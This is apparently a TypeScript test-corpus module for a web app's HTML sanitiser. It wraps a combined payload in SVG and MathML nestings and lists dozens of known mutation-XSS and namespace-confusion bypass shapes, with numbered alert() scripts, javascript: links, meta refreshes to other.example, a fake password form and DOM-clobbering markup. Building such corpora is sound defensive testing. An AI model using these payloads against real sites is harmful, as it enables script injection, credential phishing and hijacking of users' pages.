/**
 * Page markup that tries to get past the page sanitiser: every allowed
 * element name nested in SVG and MathML around an active payload, and the
 * known shapes of mutation XSS (markup that means one thing to the parser
 * of the sanitiser and another once moved, serialised or parsed again).
 */
export interface CorpusCase {
  name: string;
  html: string;
}

/** Everything a page must never bring into the app, at once. */
const PAYLOAD =
  '<meta http-equiv="refresh" content="0;url=https://other.example/">' +
  '<base href="https://other.example/">' +
  '<link rel="stylesheet" href="https://other.example/x.css">' +
  '<style>#sentinel{display:none}</style>' +
  '<img src="x:" onerror="alert(N)">' +
  '<iframe srcdoc="&lt;script&gt;alert(N)&lt;/script&gt;"></iframe>' +
  '<form action="https://other.example/"><input type="password" name="password"><button>Sign in</button></form>' +
  '<b id="main-content" class="ion-page" onclick="alert(N)" style="position:fixed">t</b>';

/** Where the payload sits inside a foreign element named `name`, in each namespace and at each integration point. */
const NESTINGS: [string, (name: string) => string][] = [
  ['svg > X > foreignObject', (x) => `<svg><${x}><foreignObject>${PAYLOAD}</foreignObject></${x}></svg>`],
  ['svg > X', (x) => `<svg><${x}>${PAYLOAD}</${x}></svg>`],
  ['svg > X > desc', (x) => `<svg><${x}><desc>${PAYLOAD}</desc></${x}></svg>`],
  ['svg > X > X > title', (x) => `<svg><${x}><${x}><title>${PAYLOAD}</title></${x}></${x}></svg>`],
  ['math > X > mtext', (x) => `<math><${x}><mtext>${PAYLOAD}</mtext></${x}></math>`],
  ['math > X', (x) => `<math><${x}>${PAYLOAD}</${x}></math>`],
  [
    'math > X > annotation-xml',
    (x) => `<math><${x}><annotation-xml encoding="text/html">${PAYLOAD}</annotation-xml></${x}></math>`,
  ],
  [
    'svg > a > X > foreignObject',
    (x) => `<svg><a href="vexa:P"><${x}><foreignObject>${PAYLOAD}</foreignObject></${x}></a></svg>`,
  ],
];

/** Published shapes of mutation XSS and of namespace confusion, and the attacks of the report on the sanitiser. */
const KNOWN: [string, string][] = [
  [
    'a meta refresh in a foreign link',
    '<svg><a><foreignObject><meta http-equiv="refresh" content="0;url=https://other.example/"></foreignObject></a></svg>',
  ],
  [
    'a refresh that reloads the app',
    '<svg><abbr><foreignObject><meta http-equiv=refresh content=0></foreignObject></abbr></svg>',
  ],
  [
    'a style that hides the app',
    '<math><section><mtext><style>#sentinel{display:none}</style></mtext></section></math>',
  ],
  [
    'a srcdoc frame loading a file of the origin',
    '<svg><label><foreignObject><iframe srcdoc="&lt;script src=/x.js&gt;&lt;/script&gt;&lt;script&gt;alert(N)&lt;/script&gt;"></iframe></foreignObject></label></svg>',
  ],
  [
    'a password field',
    '<svg><time><foreignObject><form><input type=password name=p></form></foreignObject></time></svg>',
  ],
  ['svg, p and style', '<svg></p><style><a id="</style><img src=1 onerror=alert(N)>">'],
  ['mglyph and style in a table', '<math><mtext><table><mglyph><style><img src=x onerror=alert(N)>'],
  [
    'form nesting with mglyph',
    '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(N)>',
  ],
  [
    'h1, a and mglyph',
    '<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src onerror=alert(N)>"></style></h1>',
  ],
  ['malignmark in a table', '<math><mtext><table><malignmark><style><img src=x onerror=alert(N)>'],
  ['a noscript title', '<noscript><p title="</noscript><img src=x onerror=alert(N)>"></noscript>'],
  ['a noembed title', '<noembed><p title="</noembed><img src=x onerror=alert(N)>"></noembed>'],
  ['a noframes title', '<noframes><p title="</noframes><img src=x onerror=alert(N)>"></noframes>'],
  ['an xmp', '<xmp><p title="</xmp><img src=x onerror=alert(N)>"></xmp>'],
  ['a textarea', '<textarea><p title="</textarea><img src=x onerror=alert(N)>"></textarea>'],
  ['a title', '<title><p title="</title><img src=x onerror=alert(N)>"></title>'],
  ['an iframe as text', '<iframe><p title="</iframe><img src=x onerror=alert(N)>"></iframe>'],
  ['a style in svg', '<svg><style><img src=x onerror=alert(N)></style></svg>'],
  ['a style in svg title', '<svg><title><style><img src=x onerror=alert(N)></style></title></svg>'],
  ['a style in foreignObject', '<svg><foreignObject><style><img src=x onerror=alert(N)>'],
  [
    'a style in annotation-xml',
    '<math><annotation-xml encoding="text/html"><style><img src=x onerror=alert(N)></style></annotation-xml></math>',
  ],
  ['CDATA in svg', '<svg><![CDATA[><img src=x onerror=alert(N)>]]></svg>'],
  ['a comment in svg', '<svg><!--<img src=x onerror=alert(N)>--></svg>'],
  ['a comment closing math', '<math><!--</math><img src onerror=alert(N)>--></math>'],
  ['a comment in a title of svg', '<svg><title><!--</title><img src onerror=alert(N)>--></title></svg>'],
  [
    'a processing instruction',
    '<?xml-stylesheet href="https://other.example/x.xsl"?><svg><?x <img src onerror=alert(N)>?></svg>',
  ],
  ['a template with style', '<template><style></template><img src=x onerror=alert(N)>'],
  ['a template in select', '<select><template><style><img src=x onerror=alert(N)></template></select>'],
  ['a table in math', '<table><math><mi><table></math><img src=x onerror=alert(N)>'],
  ['p breaking out of svg', '<svg><p><style><img src=x onerror=alert(N)>'],
  [
    'font with a colour breaking out of svg',
    '<svg><font color=red><style>#sentinel{display:none}</style></font></svg>',
  ],
  ['a script in svg', '<svg><script>alert(N)</script></svg>'],
  ['a script by address in svg', '<svg><script href="data:,alert(N)"/></svg>'],
  ['an xlink:href', '<svg><a xlink:href="javascript:alert(N)"><text>x</text></a></svg>'],
  ['an href on math', '<math href="javascript:alert(N)">x</math>'],
  [
    'an animation that sets an address',
    '<svg><a><set attributeName="href" to="javascript:alert(N)"/><text>x</text></a></svg>',
  ],
  ['an animation handler', '<svg><animate onbegin="alert(N)" attributeName="x" dur="1s"/></svg>'],
  ['maction', '<math><maction actiontype="statusline" xlink:href="javascript:alert(N)">x</maction></math>'],
  [
    'use of a data address',
    '<svg><use href="data:image/svg+xml,&lt;svg id=%22x%22 xmlns=%22http://www.w3.org/2000/svg%22&gt;&lt;image href=%221%22 onerror=%22alert(N)%22/&gt;&lt;/svg&gt;#x"/></svg>',
  ],
  [
    'nested svg',
    '<svg><a><svg><a><foreignObject><img src=x onerror=alert(N)></foreignObject></a></svg></a></svg>',
  ],
  [
    'two foreign allowed names',
    '<svg><a><abbr><foreignObject><img src=x onerror=alert(N)></foreignObject></abbr></a></svg>',
  ],
  [
    'mglyph into a foreign link',
    '<math><mtext><table><mglyph><svg><a><foreignObject><img src=x onerror=alert(N)>',
  ],
  [
    'a base in a foreign link',
    '<svg><a><foreignObject><base href="https://other.example/"></foreignObject></a></svg>',
  ],
  [
    'a link element in a foreign link',
    '<svg><a><foreignObject><link rel=stylesheet href="https://other.example/x.css"></foreignObject></a></svg>',
  ],
  [
    'a look-alike of the app in a foreign link',
    '<svg><a><foreignObject><div id="main-content" class="ion-page">x</div></foreignObject></a></svg>',
  ],
  [
    'a javascript: link in a foreign link',
    '<svg><a><foreignObject><a href="javascript:alert(N)">x</a></foreignObject></a></svg>',
  ],
  [
    'an object in a foreign link',
    '<svg><a><foreignObject><object data="x.swf"></object><embed src="x.swf"></foreignObject></a></svg>',
  ],
  ['a frame document', '<frameset><frame src="javascript:alert(N)"></frameset>'],
  ['a handler on the body', '<body onload="alert(N)">x</body>'],
  ['a handler in details', '<details open ontoggle="alert(N)"><summary>s</summary></details>'],
  ['a javascript: link with entities', '<a href="java&#x09;scr&#105;pt:alert(N)">x</a>'],
  ['an is attribute', '<p is="x-p" onclick="alert(N)">x</p>'],
  ['a clobbering name', '<img name="getElementById"><form id="document"></form>'],
  [
    'a declarative shadow root',
    '<div><template shadowrootmode="open"><img src=x onerror=alert(N)></template></div>',
  ],
  ['a plaintext', '<plaintext><img src=x onerror=alert(N)>'],
  ['a select with a keygen', '<select><keygen autofocus onfocus=alert(N)></select>'],
  ['an image in svg with an error handler', '<svg><image href="x:" onerror="alert(N)"/></svg>'],
  [
    'a selectedcontent',
    '<select><button><selectedcontent></selectedcontent></button><option><img src=x onerror=alert(N)></option></select>',
  ],
];

/** Numbers each case's `alert(N)`, so a script that runs says which case it came from. */
let numbered = 0;
function numberedCase(html: string): string {
  const number = ++numbered;
  return html.replace(/alert\(N\)/g, `alert(${number})`);
}

/** For each nesting, the payload inside every one of `elementNames` (the allowed elements) in that nesting. */
export function foreignNestings(elementNames: readonly string[]): [string, CorpusCase[]][] {
  return NESTINGS.map(([nesting, wrap]) => [
    nesting,
    elementNames.map((name) => ({ name, html: numberedCase(wrap(name)) })),
  ]);
}

/** The known shapes, one case each. */
export function knownShapes(): CorpusCase[] {
  return KNOWN.map(([name, html]) => ({ name, html: numberedCase(html) }));
}
